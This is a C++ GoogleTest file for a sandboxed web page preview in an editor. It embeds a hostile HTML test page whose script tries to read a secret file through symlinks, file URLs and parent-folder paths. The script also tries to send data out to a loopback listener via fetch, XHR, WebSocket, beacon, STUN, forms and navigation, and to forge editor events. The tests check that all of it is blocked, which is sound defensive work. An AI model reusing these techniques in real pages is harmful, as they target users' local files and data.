// A page a shop owner got from somewhere else, trying everything a page can to read the owner's
// files, reach the network or steer the editor. The preview shows it and lets none of it through.
#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QRandomGenerator>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineProfile>
#include <memory>
#include <unistd.h>

#include "preview/folder_files.h"
#include "preview/tests/web_preview_fixture.h"

namespace vendix::preview {
namespace {

// A listener on the loopback: every connection made to it, and the first line each sent.
class Listener {
 public:
  // Listens on the loopback at a port the system picks, so any connection the page manages to make
  // is counted here rather than reaching a real service.
  Listener() {
    EXPECT_TRUE(server_.listen(QHostAddress::LocalHost, 0));
    QObject::connect(&server_, &QTcpServer::newConnection, [this] {
      // Drains every pending connection each time the signal fires, since several may queue before
      // the handler runs.
      while (QTcpSocket* socket = server_.nextPendingConnection()) {
        ++connections;
        // The socket is the handler's context, so the handler goes with it; it records at most one
        // line and closes the socket on its first data, whether or not a whole line had arrived by
        // then.
        QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
          if (socket->canReadLine()) lines.append(QString::fromLatin1(socket->readLine()).trimmed());
          socket->close();
        });
      }
    });
  }
  // The chosen port, which Page writes into the markup in place of PORT.
  quint16 port() const { return server_.serverPort(); }
  int connections = 0;
  QStringList lines;

 private:
  QTcpServer server_;
};

// Writes bytes to a new file; a failed ASSERT returns from this helper only, so the caller carries
// on.
void Write(const QString& path, const QByteArray& bytes) {
  QFile file(path);
  ASSERT_TRUE(file.open(QIODevice::WriteOnly));
  file.write(bytes);
}

// The owner's secret beside the site folder, links inside the folder that lead to it, and the
// site's own picture, style sheet and script.
class HostilePageTest : public WebPagePreviewTest {
 protected:
  HostilePageTest() {
    // A random 64-bit hex tail makes a text that cannot turn up in the page by chance, so finding
    // it in the DOM means a file outside the folder was read.
    secret = "owner-secret-" + QByteArray::number(QRandomGenerator::global()->generate64(), 16);
    secretPath = outer.filePath(QStringLiteral("secret.txt"));
    Write(secretPath, secret);
    site = outer.filePath(QStringLiteral("site"));
    QDir(outer.path()).mkpath(QStringLiteral("site/img"));
    QFile::link(secretPath, site + QStringLiteral("/link.txt"));
    QFile::link(outer.path(), site + QStringLiteral("/up"));
    // The width of 37 is read back later as naturalWidth, to show the folder still serves its own
    // pictures.
    QImage image(37, 21, QImage::Format_RGB32);
    image.fill(Qt::red);
    image.save(site + QStringLiteral("/img/ok.png"));
    // The colour and data attribute set by the site's own style sheet and script are checked after
    // the tries, to show the page's own files did load.
    Write(site + QStringLiteral("/own.css"), "p { color: rgb(1, 2, 3); }");
    Write(site + QStringLiteral("/own.js"), "document.documentElement.dataset.own = 'yes';");
  }

  QByteArray Page(const QByteArray& body) const {
    QByteArray page = "<!DOCTYPE html><html><head><link rel=stylesheet href='own.css'><script src='own.js'></script>"
                      "</head><body><p id=p>text</p><img id=ok src='img/ok.png'>" + body + "</body></html>";
    // Every SECRET becomes the secret's file URL and every PORT the listener's port.
    return page.replace("SECRET", QUrl::fromLocalFile(secretPath).toEncoded())
        .replace("PORT", QByteArray::number(listener.port()));
  }

  // Shows the page and waits for its script to say it has tried everything.
  void ShowAndSettle(const QByteArray& page) {
    Show(page, PageEncoding::Utf8, site);
    // The page's script sets the title to "done" only after every fetch and XHR has settled, plus
    // half a second; 20 seconds is the upper bound.
    ASSERT_TRUE(QTest::qWaitFor([&] { return Eval(preview, QStringLiteral("document.title")).toString() == "done"; },
                                20000));
    QTest::qWait(1000);  // anything still under way reaches the listener now
  }

  // Reads the markup in the application world, where the page's script has separate globals and
  // cannot change what outerHTML returns.
  QString WholeDom() {
    return Eval(preview, QStringLiteral("document.documentElement.outerHTML"), QWebEngineScript::ApplicationWorld)
        .toString();
  }

  QTemporaryDir outer;
  QByteArray secret;
  QString secretPath;
  QString site;
  // Alive for the whole test, so every connection the page makes is counted.
  Listener listener;
};

// Each part tries one way out: style sheets, scripts, pictures and frames from the secret's URL,
// through the links and from the listener, and a form posting to the listener. A script then
// appends anything it reads to the body, opens a WebSocket, a beacon and a STUN query, and looks
// for the preview's globals. It also fakes click and double-click events and a console message in
// the preview's format, submits the form three ways, opens a window, starts a download and
// navigates.
constexpr char kAttacks[] = R"HTML(
<link rel=stylesheet href="SECRET"><link rel=stylesheet href="http://127.0.0.1:PORT/s.css">
<script src="link.txt"></script><script src="SECRET"></script>
<img src="SECRET"><img src="link.txt"><img src="up/secret.txt"><img src="http://127.0.0.1:PORT/i.png">
<iframe src="SECRET"></iframe><iframe src="up/secret.txt"></iframe><iframe src="http://127.0.0.1:PORT/f"></iframe>
<form id=f action="http://127.0.0.1:PORT/post" method=post><input name=a value=1><input type=submit id=go></form>
<script>
const leak = t => document.body.insertAdjacentText('beforeend', ' ' + String(t));
const tries = [];
for (const url of ['SECRET', 'link.txt', 'up/secret.txt', 'http://127.0.0.1:PORT/x']) {
  tries.push(fetch(url).then(r => r.text()).then(leak, () => {}));
  tries.push(new Promise(done => {
    const x = new XMLHttpRequest();
    x.onload = () => { leak(x.responseText); done(); };
    x.onerror = done;
    try { x.open('GET', url); x.send(); } catch (e) { done(); }
  }));
}
try { const ws = new WebSocket('ws://127.0.0.1:PORT/ws'); ws.onopen = () => ws.send('x'); } catch (e) {}
try { navigator.sendBeacon('http://127.0.0.1:PORT/b', 'x'); } catch (e) {}
try {
  const rtc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:PORT'}]});
  rtc.createDataChannel('x');
  rtc.createOffer().then(o => rtc.setLocalDescription(o));
} catch (e) {}
for (const name of Object.getOwnPropertyNames(window)) if (/^vendix/.test(name)) leak(['helper', 'found'].join('-'));
document.getElementById('p').dispatchEvent(new MouseEvent('click', {bubbles: true}));
document.forms[0].dispatchEvent(new MouseEvent('dblclick', {bubbles: true}));
console.debug('vendix0000000000000000 dblclick 0');
const realSubmit = HTMLFormElement.prototype.submit;
HTMLFormElement.prototype.submit = function () { leak('replaced'); };
document.forms[0].requestSubmit();
realSubmit.call(document.forms[0]);
window.open('http://127.0.0.1:PORT/w');
const save = document.createElement('a');
save.href = URL.createObjectURL(new Blob(['saved']));
save.download = 'hostile-download.txt';
document.body.appendChild(save);
save.click();
setTimeout(() => { location = 'http://127.0.0.1:PORT/nav'; }, 0);
Promise.allSettled(tries).then(() => setTimeout(() => { document.title = 'done'; }, 500));
</script>)HTML";

TEST_F(HostilePageTest, ReadsNothingOutsideItsFolderReachesNoNetworkAndSteersNothing) {
  // Downloads are looked at only while the preview is visible; otherwise the path stays empty.
  const QString downloads = preview.isVisible() ? QStandardPaths::writableLocation(QStandardPaths::DownloadLocation)
                                                : QString();
  const bool downloadsExisted = QDir(downloads).exists();
  // The spies are attached before the page shows, so any signal the script provokes is counted.
  QSignalSpy clicked(&preview, &PagePreview::formClicked);
  QSignalSpy activated(&preview, &PagePreview::formActivated);
  QSignalSpy posted(&preview, &PagePreview::postIntercepted);
  ShowAndSettle(Page(kAttacks));

  // On failure, the first line of each connection names what got through.
  EXPECT_EQ(listener.connections, 0) << listener.lines.join(QLatin1Char('\n')).toStdString();
  const QString dom = WholeDom();
  // leak appends everything read to the body, so the secret's absence means no read succeeded.
  EXPECT_FALSE(dom.contains(QString::fromLatin1(secret)));
  // The script builds its marker with join, so the marker appears only if a global with the
  // preview's prefix was found.
  EXPECT_FALSE(dom.contains(QStringLiteral("helper-found")));
  // Synthesized events, the forged console message and the script's submits reach the editor as no
  // click, activation or post.
  EXPECT_EQ(clicked.count(), 0);
  EXPECT_EQ(activated.count(), 0);
  EXPECT_EQ(posted.count(), 0);
  EXPECT_TRUE(Eval(preview, QStringLiteral("document.getElementById('p') !== null")).toBool());  // not navigated away
  // No downloads folder appeared, and nothing was saved into the profile's download path.
  EXPECT_EQ(QDir(downloads).exists(), downloadsExisted);
  EXPECT_FALSE(QFile::exists(QDir(preview.view()->page()->profile()->downloadPath())
                                 .filePath(QStringLiteral("hostile-download.txt"))));

  // The page's own folder still serves it.
  EXPECT_EQ(Eval(preview, QStringLiteral("document.getElementById('ok').naturalWidth")).toInt(), 37);
  EXPECT_EQ(Eval(preview, QStringLiteral("getComputedStyle(document.getElementById('p')).color")).toString(),
            QStringLiteral("rgb(1, 2, 3)"));
  EXPECT_EQ(Eval(preview, QStringLiteral("document.documentElement.dataset.own")).toString(), QStringLiteral("yes"));

  // The owner sees what was held back, in words.
  EXPECT_TRUE(preview.refusals().startsWith(QStringLiteral("Not "))) << preview.refusals().toStdString();
  // Only the loopback style sheet and picture count as web items; the frame, fetch, XHR and the
  // rest are refusals.
  EXPECT_EQ(preview.webNotice(), QStringLiteral("This page loads 2 items from the web."));
}

TEST_F(HostilePageTest, ShowThemLoadsPicturesAndStylesFromTheWebButNothingElse) {
  // Two web assets, plus a fetch and a WebSocket that must stay refused even after the user lets
  // assets in.
  const QByteArray attacks =
      "<img src='http://127.0.0.1:PORT/i.png'><link rel=stylesheet href='http://127.0.0.1:PORT/s.css'>"
      "<script>fetch('http://127.0.0.1:PORT/x').catch(() => {});"
      "try { new WebSocket('ws://127.0.0.1:PORT/ws'); } catch (e) {}"
      "setTimeout(() => { document.title = 'done'; }, 500);</script>";
  ShowAndSettle(Page(attacks));
  // Before the user allows them, not even the picture and the style sheet make a connection.
  EXPECT_EQ(listener.connections, 0);
  EXPECT_EQ(preview.webNotice(), QStringLiteral("This page loads 2 items from the web."));

  QSignalSpy drawn(&preview, &WebPagePreview::pageDrawn);
  // Allowing assets redraws the page, so the two requests are made anew.
  preview.showWebAssets();
  ASSERT_TRUE(drawn.wait(20000));
  ASSERT_TRUE(QTest::qWaitFor([&] { return listener.lines.size() >= 2; }, 10000));
  QTest::qWait(1000);
  // Sorted because the engine may ask for the two in either order; the exact list shows that the
  // fetch and the WebSocket, each of which would send a GET line with its own path, sent nothing.
  QStringList asked = listener.lines;
  asked.sort();
  EXPECT_EQ(asked, QStringList({QStringLiteral("GET /i.png HTTP/1.1"), QStringLiteral("GET /s.css HTTP/1.1")}));
  // Once assets are allowed nothing is held back, so the notice is empty.
  EXPECT_EQ(preview.webNotice(), QString());
}

// Checks FileInFolder directly, without the engine, on each kind of path a page could name.
TEST(FolderFilesTest, ServesRegularFilesInsideTheFolderOnly) {
  QTemporaryDir outer;
  const QString site = outer.filePath(QStringLiteral("site"));
  QDir(outer.path()).mkpath(QStringLiteral("site/img"));
  Write(outer.filePath(QStringLiteral("secret.txt")), "s");
  Write(site + QStringLiteral("/img/a b.png"), "p");
  Write(site + QStringLiteral("/big.bin"), "");
  // Sets the file's length to one byte over the largest served size, without writing its contents.
  ASSERT_EQ(::truncate(QFile::encodeName(site + QStringLiteral("/big.bin")).constData(), kLargestServedFile + 1), 0);
  QFile::link(outer.filePath(QStringLiteral("secret.txt")), site + QStringLiteral("/out.txt"));
  QFile::link(site + QStringLiteral("/img/a b.png"), site + QStringLiteral("/in.png"));
  QFile::link(outer.path(), site + QStringLiteral("/up"));
  // A link to a device inside the folder, refused as lying outside it.
  QFile::link(QStringLiteral("/dev/zero"), site + QStringLiteral("/zero"));
  struct Case {
    const char* path;
    const char* reason;  // empty: served
  };
  // The reasons are the exact texts the owner sees. /up/secret.txt is refused as outside even
  // though its path looks inside.
  const Case cases[] = {
      {"/img/a b.png", ""},
      {"/in.png", ""},  // a link that stays inside
      {"/out.txt", "it lies outside the page's folder"},
      {"/up/secret.txt", "it lies outside the page's folder"},
      {"/../secret.txt", "it names a parent folder"},
      {"/img", "it is not a file"},
      {"/zero", "it lies outside the page's folder"},
      {"/missing.png", "no such file in the page's folder"},
      {"/big.bin", "it is larger than 64 MB"},
  };
  for (const Case& c : cases) {
    const auto result = FileInFolder(site, QString::fromUtf8(c.path));
    if (*c.reason == '\0') {
      ASSERT_TRUE(std::holds_alternative<ServedFile>(result)) << c.path;
      // A served file comes back under its canonical path, so /in.png resolves to a place inside
      // the folder.
      EXPECT_TRUE(std::get<ServedFile>(result).path.startsWith(QFileInfo(site).canonicalFilePath())) << c.path;
    } else {
      ASSERT_TRUE(std::holds_alternative<RefusedFile>(result)) << c.path;
      EXPECT_EQ(std::get<RefusedFile>(result).reason, QString::fromUtf8(c.reason)) << c.path;
    }
  }
  // With no folder at all, even a path that exists elsewhere is refused.
  EXPECT_TRUE(std::holds_alternative<RefusedFile>(FileInFolder(QString(), QStringLiteral("/img/a b.png"))));
}

}  // namespace
}  // namespace vendix::preview
